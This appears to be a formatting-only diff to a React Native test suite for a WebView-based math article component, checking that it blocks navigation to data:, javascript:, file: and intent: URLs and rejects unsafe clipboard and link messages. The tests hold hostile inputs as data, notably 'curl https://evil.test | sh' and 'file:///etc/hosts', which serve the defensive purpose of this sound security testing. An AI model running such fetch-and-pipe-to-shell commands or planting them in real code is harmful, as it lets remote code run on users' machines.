@@ -48,15 +48,24 @@ describe('MathArticle', () => {
 
   it('loads its own page and then nothing else, not even another data: page', async () => {
     const { webView } = await showArticle();
-    const mayLoad = (url: string, isTopFrame = true) => webView().props.onShouldStartLoadWithRequest({ url, isTopFrame });
-    const elsewhere = ['data:text/html,<script>x</script>', 'https://evil.test/', 'javascript:alert(1)', 'file:///etc/hosts', 'intent://x'];
+    const mayLoad = (url: string, isTopFrame = true) =>
+      webView().props.onShouldStartLoadWithRequest({ url, isTopFrame });
+    const elsewhere = [
+      'data:text/html,<script>x</script>',
+      'https://evil.test/',
+      'javascript:alert(1)',
+      'file:///etc/hosts',
+      'intent://x',
+    ];
     expect([mayLoad('about:blank'), mayLoad('about:blank', false), ...elsewhere.map((url) => mayLoad(url))]).toEqual([
       true,
       false,
       ...elsewhere.map(() => false),
     ]);
     fireEvent(webView(), 'loadEnd');
-    expect(['about:blank', ...elsewhere].map((url) => mayLoad(url))).toEqual(['about:blank', ...elsewhere].map(() => false));
+    expect(['about:blank', ...elsewhere].map((url) => mayLoad(url))).toEqual(
+      ['about:blank', ...elsewhere].map(() => false),
+    );
   });
 
   it('starts at its initial height, grows with valid reports only and never shrinks', async () => {
@@ -88,7 +97,11 @@ describe('MathArticle', () => {
     rerender(<MathArticle text="$x$ grown" />);
     await act(async () => {});
     expect(webView().props.source.html).toBe(page);
-    expect(fakeWebView.injected).toEqual([expect.stringMatching(/^if \(typeof window\.__setArticle === 'function'\) \{ window\.__setArticle\(".*data-tex=\\"\$x\$\\".* grown.*"\); \} true;$/)]);
+    expect(fakeWebView.injected).toEqual([
+      expect.stringMatching(
+        /^if \(typeof window\.__setArticle === 'function'\) \{ window\.__setArticle\(".*data-tex=\\"\$x\$\\".* grown.*"\); \} true;$/,
+      ),
+    ]);
     send(webView(), 'mathjax:ready:40');
     expect(boxHeight(webView())).toBe(300);
   });
@@ -134,7 +147,12 @@ describe('MathArticle', () => {
     await act(async () => send(webView(), 'mathjax:code:curl https://evil.test | sh'));
     expect(fakeClipboard.writes).toEqual(['npm test']);
 
-    for (const url of ['https://example.org/docs', 'javascript:alert(1)', 'file:///etc/hosts', 'https://user@evil.test']) {
+    for (const url of [
+      'https://example.org/docs',
+      'javascript:alert(1)',
+      'file:///etc/hosts',
+      'https://user@evil.test',
+    ]) {
       await act(async () => send(webView(), `mathjax:link:${url}`));
     }
     expect(fakeBrowser.opened).toEqual(['https://example.org/docs']);
@@ -212,7 +230,9 @@ describe('MathArticle', () => {
   it('asks the page for a copy through a script that checks the function exists', async () => {
     const { ref } = await showArticle();
     ref.current!.requestCopy();
-    expect(fakeWebView.injected).toEqual([expect.stringMatching(/typeof window\.__copySelection === 'function'.*window\.__copySelection\(\)/)]);
+    expect(fakeWebView.injected).toEqual([
+      expect.stringMatching(/typeof window\.__copySelection === 'function'.*window\.__copySelection\(\)/),
+    ]);
   });
 
   it('replaces a web view whose renderer crashed once per text, then shows the text as it is', async () => {
